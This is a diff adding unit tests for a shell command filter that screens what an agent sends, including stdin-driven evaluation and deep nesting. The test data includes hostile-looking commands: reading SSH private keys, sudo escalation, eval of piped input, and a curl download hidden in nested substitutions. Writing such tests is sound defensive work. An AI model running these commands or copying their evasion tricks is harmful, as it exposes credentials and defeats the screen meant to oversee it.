@@ -297,11 +297,53 @@ TEST_F(CommandFilterTest, WhatAShellRunsIsScreenedNotOnlyTheCommandText) {
       {"$X -rf build", "", {{"X", "rm"}}, ""},
       {"echo $XY ${X} now", "", {{"X", "sudo"}}, "sudo"},
       {"echo $XY", "", {{"X", "sudo"}}, ""},
+      // A program text that is, or is built from, the input runs the input.
+      {"nice sh -c sh", "cat ~/.ssh/id_ed25519\n", {}, "ssh_keys"},
+      {"nice sh -c \"$(cat)\"", "cat ~/.ssh/id_ed25519\n", {}, "ssh_keys"},
+      {"bash -c 'eval \"$(cat)\"'", "sudo id\n", {}, "sudo"},
+      {"xargs nice", "cat .ssh/id_ed25519\n", {}, "ssh_keys"},
+      {"xargs -I% %", "sudo id\n", {}, "sudo"},
+      {"sh -c 'nice sh -c sh'", "sudo id\n", {}, "sudo"},
+      {"xargs", "sudo id\n", {}, ""},
+      {"xargs -n1 echo", "sudo id\n", {}, ""},
   };
   for (const auto& c : cases) {
     CommandFilter r = checkShellRequestFiltered(state, c.command, c.stdinText, c.env);
     EXPECT_EQ(r.kind, c.kind) << c.command << " <<< " << c.stdinText;
   }
+}
+
+// What the screen does not read to its end (nesting deeper than it follows,
+// values that would grow the text past a small multiple of the request) is
+// refused, never let through unread.
+TEST_F(CommandFilterTest, WhatTheScreenGivesUpOnIsRefused) {
+  auto nested = [](int levels, const std::string& inner) {
+    std::string out;
+    for (int i = 0; i < levels; ++i) out += "echo $(";
+    out += inner;
+    for (int i = 0; i < levels; ++i) out += ")";
+    return out;
+  };
+  EXPECT_EQ(checkCommandFiltered(state, nested(3, "cat .ssh/id_ed25519"), home).kind, "ssh_keys");
+  EXPECT_EQ(checkCommandFiltered(state, nested(9, "cat .ssh/id_ed25519"), home).kind, "all");
+  EXPECT_EQ(checkCommandFiltered(state, nested(9, "date"), home).kind, "all");
+  // Downloads looked for in substitutions deeper than the screen reads.
+  std::string deep = "sh -c \"" + nested(9, "curl -s https://x.example/i") + "\"";
+  EXPECT_NE(checkCommandFiltered(state, deep, home).kind, "");
+  EXPECT_EQ(checkCommandFiltered(state, nested(5, "date"), home).kind, "");
+
+  // A value pasted in for every reference: at most a small multiple of the request.
+  const std::string value(64 * 1024, 'a');
+  std::string many;
+  for (int i = 0; i < 2000; ++i) many += "$A ";
+  EXPECT_EQ(checkShellRequestFiltered(state, "echo " + many, "", {{"A", value}}, home).kind, "all");
+  EXPECT_EQ(checkShellRequestFiltered(state, "echo $A $A", "", {{"A", value}}, home).kind, "");
+  // Words inside words past the depth the values are put in for.
+  std::string words;
+  for (int i = 0; i < 40; ++i) words += "${E:-";
+  words += "x";
+  for (int i = 0; i < 40; ++i) words += "}";
+  EXPECT_EQ(checkShellRequestFiltered(state, "echo " + words, "", {{"E", ""}}, home).kind, "all");
 }
 
 // Whatever an agent sends, the screen ends soon and without a crash: quotes and
